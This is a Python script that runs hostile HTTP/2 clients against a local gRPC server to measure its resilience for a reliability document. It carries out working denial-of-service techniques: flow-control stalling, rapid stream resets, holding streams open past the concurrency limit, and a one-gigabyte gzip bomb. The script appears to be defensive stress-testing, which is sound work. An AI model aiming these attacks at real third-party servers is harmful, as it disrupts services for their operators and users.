#!/usr/bin/python3
"""Hostile HTTP/2 clients against a gRPC server on 127.0.0.1, for the figures of
RELIABILITY.md: each attack prints what the server's resident memory did (idle, peak, after)
and how it answered. The clients are those of tests/e2e/h2_e2e.py.

  h2_attack.py PORT PID zero-window [REQUESTS [REFLECTION_SERVICE]]
  h2_attack.py PORT PID headers-only [STREAMS]
  h2_attack.py PORT PID reset [STREAMS]
  h2_attack.py PORT PID held [STREAMS]
  h2_attack.py PORT PID gzip-bomb
"""

import os
import struct
import sys
import threading
import time
import types

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tests", "e2e"))
import h2.errors  # noqa: E402
import h2.settings  # noqa: E402
import h2_e2e  # noqa: E402
from h2_e2e import RawClient, grpc_frame, gzip_of_zeros, resident_bytes  # noqa: E402

MB = 1 << 20
HEALTH = "/grpc.health.v1.Health/Check"


class Peak(threading.Thread):
    """The highest resident memory of a process while it runs."""

    def __init__(self, pid):
        super().__init__(daemon=True)
        self.pid, self.peak, self.running = pid, resident_bytes(pid), True
        self.start()

    def run(self):
        while self.running:
            self.peak = max(self.peak, resident_bytes(self.pid))
            time.sleep(0.02)

    def stop(self):
        self.running = False
        self.join()
        return self.peak


def health_ms():
    """How long a health check takes on a new connection, in ms (None: no answer in 10 s)."""
    started = time.monotonic()
    c = RawClient()
    try:
        sid = c.open(HEALTH)
        c.conn.send_data(sid, grpc_frame(b""), end_stream=True)
        c.flush()
        if not c.wait_ended(sid, 10):
            return None
        return round((time.monotonic() - started) * 1000, 1)
    finally:
        c.close()


def zero_window(pid, requests=100000, service="grpc.reflection.v1.ServerReflection"):
    # file_by_filename "google/protobuf/descriptor.proto": field 3, then the name.
    name = b"google/protobuf/descriptor.proto"
    request = grpc_frame(b"\x1a" + bytes([len(name)]) + name)
    c = RawClient(initial_window=0, ack=False)
    sid = c.open("/%s/ServerReflectionInfo" % service)
    before, peak = resident_bytes(pid), Peak(pid)
    started, sent, idle_since = time.monotonic(), 0, time.monotonic()
    while sent < requests and time.monotonic() - idle_since < 3:
        room = min(c.conn.local_flow_control_window(sid), c.conn.max_outbound_frame_size)
        n = min(room // len(request), 400, requests - sent)
        if n > 0:
            c.conn.send_data(sid, request * n)
            c.flush()
            sent += n
            idle_since = time.monotonic()
        if not c.pump(0 if n > 0 else 0.1):
            break
    took = time.monotonic() - started
    time.sleep(2)
    print("zero-window: %d of %d requests taken in %.1f s; resident %d MB, peak %d MB, "
          "after %d MB" % (sent, requests, took, before // MB, peak.stop() // MB,
                           resident_bytes(pid) // MB))
    c.close()
    time.sleep(2)
    print("  after the connection closed: %d MB" % (resident_bytes(pid) // MB))


def headers_only(pid, streams=100):
    c = RawClient()
    sids = [c.open("/helloworld.v1.Greeter/SayHello") for _ in range(streams)]
    started = time.monotonic()
    ended_at = {}
    while len(ended_at) < len(sids) and time.monotonic() - started < 10:
        c.pump(0.05)
        for s in sids:
            if s in c.ended and s not in ended_at:
                ended_at[s] = time.monotonic() - started
    statuses = sorted({c.trailer(s, b"grpc-status") for s in ended_at})
    print("headers-only: %d streams, %d ended within 10 s (last at %.2f s), statuses %s"
          % (streams, len(ended_at), max(ended_at.values(), default=0), statuses))
    c.close()


def cpu_seconds(pid):
    with open("/proc/%d/stat" % pid) as f:
        fields = f.read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def reset(pid, streams=20000):
    idle, peak, cpu = resident_bytes(pid), Peak(pid), cpu_seconds(pid)
    c = RawClient()
    message = grpc_frame(b"a" * 100)
    started = time.monotonic()
    for i in range(streams):
        ignore_stream_limit(c)
        sid = c.open("/helloworld.v1.Greeter/SayHello", flush=False)
        room = c.conn.local_flow_control_window(sid)
        if room >= len(message):
            c.conn.send_data(sid, message)
        c.conn.reset_stream(sid, h2.errors.ErrorCodes.CANCEL)
        if i % 200 == 0:
            c.flush()
            if not c.drain():
                break
    c.flush()
    c.drain()
    took = time.monotonic() - started
    c.close()
    cpu = cpu_seconds(pid) - cpu
    probe = health_ms()
    seen = {}
    for wait in (1, 5, 30):
        time.sleep(wait - (max(seen) if seen else 0))
        seen[wait] = resident_bytes(pid) // MB
    print("reset: %d streams in %.1f s (%d/s, %.1f CPU-s); resident idle %d MB, peak %d MB, "
          "after 1/5/30 s %s MB; health check after it %s ms" % (
              streams, took, streams / took, cpu, idle // MB, peak.stop() // MB,
              "/".join(str(seen[w]) for w in (1, 5, 30)), probe))


def ignore_stream_limit(c):
    """Makes h2 open streams beyond the server's SETTINGS_MAX_CONCURRENT_STREAMS, as an
    attacker would."""
    settings = c.conn.remote_settings
    settings[h2.settings.SettingCodes.MAX_CONCURRENT_STREAMS] = 2**31 - 1
    settings.acknowledge()


def held(pid, streams=20000):
    """Streams opened and left open (HEADERS and part of a message), then a health check."""
    idle, peak = resident_bytes(pid), Peak(pid)
    c = RawClient()
    opened = 0
    try:
        for i in range(streams):
            ignore_stream_limit(c)
            sid = c.open("/helloworld.v1.Greeter/SayHello", flush=False)
            if c.conn.local_flow_control_window(sid) >= 6:
                c.conn.send_data(sid, struct.pack(">BI", 0, 1000) + b"a")
            opened += 1
            if i % 200 == 0:
                c.flush()
                if not c.drain():
                    break
        c.flush()
        c.drain()
    except OSError as e:
        print("  the server closed the connection: %s" % e)
    probe = health_ms()
    print("held: %d streams opened, %d reset or ended by the server; resident idle %d MB, "
          "peak %d MB; a health check meanwhile %s ms"
          % (opened, len(c.reset | c.ended), idle // MB, peak.stop() // MB, probe))
    c.close()


def gzip_bomb(pid):
    bomb = grpc_frame(gzip_of_zeros(1 << 30), compressed=True)
    idle, peak = resident_bytes(pid), Peak(pid)
    c = RawClient()
    sid = c.open("/helloworld.v1.Greeter/SayHello", extra=[(b"grpc-encoding", b"gzip")])
    sent = 0
    while sent < len(bomb) and sid not in c.ended:
        room = min(c.conn.local_flow_control_window(sid), c.conn.max_outbound_frame_size,
                   len(bomb) - sent)
        if room > 0:
            try:
                c.conn.send_data(sid, bomb[sent:sent + room])
            except h2.exceptions.StreamClosedError:
                break
            sent += room
            c.flush()
        if not c.pump(0 if room > 0 else 0.1):
            break
    c.wait_ended(sid, 30)
    time.sleep(1)
    print("gzip-bomb: %d of %d bytes sent; status %s %r; resident idle %d MB, peak %d MB"
          % (sent, len(bomb), c.trailer(sid, b"grpc-status"), c.trailer(sid, b"grpc-message"),
             idle // MB, peak.stop() // MB))
    c.close()


def main():
    port, pid, attack = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
    h2_e2e.ARGS = types.SimpleNamespace(port=port, pid=pid)
    args = [int(a) if a.isdigit() else a for a in sys.argv[4:]]
    {"zero-window": zero_window, "headers-only": headers_only, "reset": reset, "held": held,
     "gzip-bomb": gzip_bomb}[attack](pid, *args)


if __name__ == "__main__":
    main()
